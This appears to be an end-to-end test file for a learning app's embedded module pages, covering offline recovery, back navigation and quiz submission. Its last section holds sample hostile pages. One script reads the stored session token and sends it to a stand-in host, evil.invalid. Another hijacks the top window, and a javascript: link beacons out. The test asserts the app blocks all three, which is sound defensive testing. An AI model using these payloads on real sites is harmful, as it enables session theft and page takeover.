// A module's academy page inside the app: it keeps its place through a lost network, the
// browser's back leaves it, and a page that misbehaves can touch nothing of the app's.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';

import { LoggedUser } from '../src/app/core/data/models/logged_user';
import { academyFrame, assertStripped, tapInPage } from './academy_page';
import {
  SCREEN_TIMEOUT,
  screenshots,
  sessionFor,
  startFlow,
  tapResting,
  waitForScreen,
  wheelAndTap,
} from './harness';

const shots = screenshots(__filename);
const flow = startFlow();

/** From the home page, opens MATH4 through My class and one of its modules. */
async function openModuleOfThisPage(page: Page, section: string, module: string) {
  await waitForScreen(page, 'bottom-bar-item-1');
  await tapResting(page, 'bottom-bar-item-1');
  await tapResting(page, 'my-course-101');
  await waitForScreen(page, 'course-content');
  await wheelAndTap(
    page,
    page.getByRole('button', { name: section, exact: true }).filter({ visible: true }),
    'course-content',
  );
  await wheelAndTap(page, `module-item-${module}`, 'course-content');
  await waitForScreen(page, 'app-web-view');
}

/** Signs the student in and opens one of MATH4's modules. */
async function openModule(section: string, module: string) {
  const session = await sessionFor(flow.academy, 'student@pelvar.test', 'student1');
  const app = await flow.open({ session });
  await openModuleOfThisPage(app.page, section, module);
  return app;
}

describe('a module page', () => {
  it(
    'keeps the page reached by a link through a lost network, chrome hidden, and back leaves it',
    { timeout: 120_000 },
    async () => {
      const { context, page } = await openModule('Getting started', 'Welcome to the course');
      const welcome = await academyFrame(page, '/mod/page/view.php');
      await assertStripped(welcome);

      await tapInPage(page, welcome.getByRole('link', { name: /^Continue with How we learn/ }));
      const video = await academyFrame(page, '/mod/video/view.php');
      await assertStripped(video);

      const noConnection = page.getByTestId('no-internet-connection').filter({ visible: true });
      await context.setOffline(true);
      await noConnection.first().waitFor({ timeout: SCREEN_TIMEOUT });
      await shots.take(page, 'module-page-offline');
      await context.setOffline(false);
      await noConnection.first().waitFor({ state: 'hidden', timeout: SCREEN_TIMEOUT });

      // The same page as before the network went, still without the site's chrome.
      const after = await academyFrame(page, '/mod/video/view.php');
      await assertStripped(after);
      await after.getByText('A short film to watch before the first lesson.').waitFor();
      await shots.take(page, 'module-page-back-online');

      // Its links still open inside the view, stripped.
      await tapInPage(page, after.getByRole('link', { name: /^Continue with Place value$/ }));
      await assertStripped(await academyFrame(page, '/mod/page/view.php', {}, '.place-value'));
      await page
        .getByTestId('normal-app-bar-title')
        .filter({ hasText: 'Welcome to the course' })
        .waitFor();

      // The browser's back closes the module page, whatever was followed inside it.
      await page.goBack();
      await page.getByTestId('app-web-view').waitFor({ state: 'detached' });
      await waitForScreen(page, 'course-content');
      await context.close();
    },
  );

  it(
    'posts its forms inside the view and shows the answer stripped',
    { timeout: 120_000 },
    async () => {
      const { context, page } = await openModule('Unit 1: Numbers up to 10,000', 'Numbers quiz');
      const quiz = await academyFrame(page, '/mod/quiz/view.php');
      await assertStripped(quiz);
      for (const answer of ['Seven thousands', '5,990', '3,406']) {
        await tapInPage(page, quiz.getByLabel(answer, { exact: true }));
      }
      await tapInPage(page, quiz.getByRole('button', { name: 'Submit answers' }));
      const graded = await academyFrame(page, '/mod/quiz/view.php', {}, '.quiz-result');
      assert.match(await graded.locator('.quiz-result').innerText(), /3 \/ 3/);
      await assertStripped(graded);
      await waitForScreen(page, 'app-web-view');
      await context.close();
    },
  );
});

/** A module page with the academy's chrome and `body` as its content. */
function misbehaving(body: string): string {
  return `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Misbehaving module</title></head>
<body>
<header class="ccnHeader1">site header</header>
<main id="region-main"><p>A lesson that misbehaves.</p>${body}</main>
</body></html>`;
}

/**
 * What a module page may try and must not get: the page, and the mark its own script leaves
 * to show that it did run (so a page that never ran cannot pass).
 */
const MISBEHAVIOURS: [string, string, [string, string]][] = [
  [
    'reads the stored session and sends it to another site',
    `<script>
      var stolen = '';
      try { stolen = localStorage.getItem('secure:loggedUer') || ''; } catch (e) {}
      try { stolen = stolen || parent.localStorage.getItem('secure:loggedUer') || ''; } catch (e) {}
      document.body.setAttribute('data-stolen', stolen ? 'yes' : 'no');
      new Image().src = 'https://evil.invalid/steal?d=' + encodeURIComponent(stolen);
    </script>`,
    ['data-stolen', 'no'],
  ],
  [
    "sends the app's window to another site",
    `<script>
      setTimeout(function () {
        try { top.location = 'https://evil.invalid/took-over'; } catch (e) {}
        document.body.setAttribute('data-tried', 'yes');
      }, 100);
    </script>`,
    ['data-tried', 'yes'],
  ],
  [
    'runs a javascript: link',
    `<p><a id="script-link" onclick="document.body.setAttribute('data-tapped', 'yes')" href="javascript:document.body.setAttribute('data-link-ran', 'yes');new Image().src='https://evil.invalid/link'">Tap for a surprise</a></p>`,
    ['data-tapped', 'yes'],
  ],
];

describe('a module page that misbehaves', () => {
  for (const [what, body, [mark, ran]] of MISBEHAVIOURS) {
    it(`${what}: it cannot`, { timeout: 90_000 }, async () => {
      const session = await sessionFor(flow.academy, 'student@pelvar.test', 'student1');
      const token = LoggedUser.fromString(session.loggedUser).token;
      assert.ok(token, 'the demo account has a token');
      const { context, page } = await flow.open({ session, noNavigation: true });
      // Served in place of the module's own page, however the app asks for it.
      await page.route(
        (url) => url.pathname === '/mod/page/view.php',
        (route) =>
          route.fulfill({
            status: 200,
            contentType: 'text/html; charset=utf-8',
            body: misbehaving(body),
          }),
      );
      const evil: string[] = [];
      context.on('request', (r) => {
        if (new URL(r.url()).hostname === 'evil.invalid') evil.push(r.url());
      });
      await page.goto(`${flow.academy.base}/`);
      await openModuleOfThisPage(page, 'Getting started', 'Welcome to the course');

      const frame = await academyFrame(page, '/mod/page/view.php');
      // Our own script still ran in it: the chrome is hidden.
      await frame.waitForFunction(
        `document.querySelector('.ccnHeader1')?.style.display === 'none'`,
        undefined,
        { timeout: SCREEN_TIMEOUT },
      );
      const link = frame.locator('#script-link');
      if ((await link.count()) > 0) await tapInPage(page, link);
      // Time for the page to have done its work, had it been let: proving nothing happened.
      await page.waitForTimeout(1000);

      assert.equal(new URL(page.url()).origin, flow.academy.base, 'the app was replaced');
      await waitForScreen(page, 'app-web-view');
      const still = await academyFrame(page, '/mod/page/view.php');
      const marks = (await still.evaluate(`({
        ran: document.body.getAttribute(${JSON.stringify(mark)}),
        stolen: document.body.getAttribute('data-stolen'),
        linkRan: document.body.getAttribute('data-link-ran'),
      })`)) as { ran: string | null; stolen: string | null; linkRan: string | null };
      assert.equal(marks.ran, ran, "the page's own script did not run");
      assert.notEqual(marks.stolen, 'yes', 'the page read the session');
      assert.equal(marks.linkRan, null, 'the script link ran');
      assert.deepEqual(
        evil.filter((u) => u.includes(token) || u.includes(encodeURIComponent(token))),
        [],
        'the session left for another site',
      );
      assert.deepEqual(
        evil.filter((u) => !u.startsWith('https://evil.invalid/steal?d=')),
        [],
        'the page reached another site by other ways than its own request',
      );
      await shots.take(page, `misbehaving-${what}`);
      await context.close();
    });
  }
});
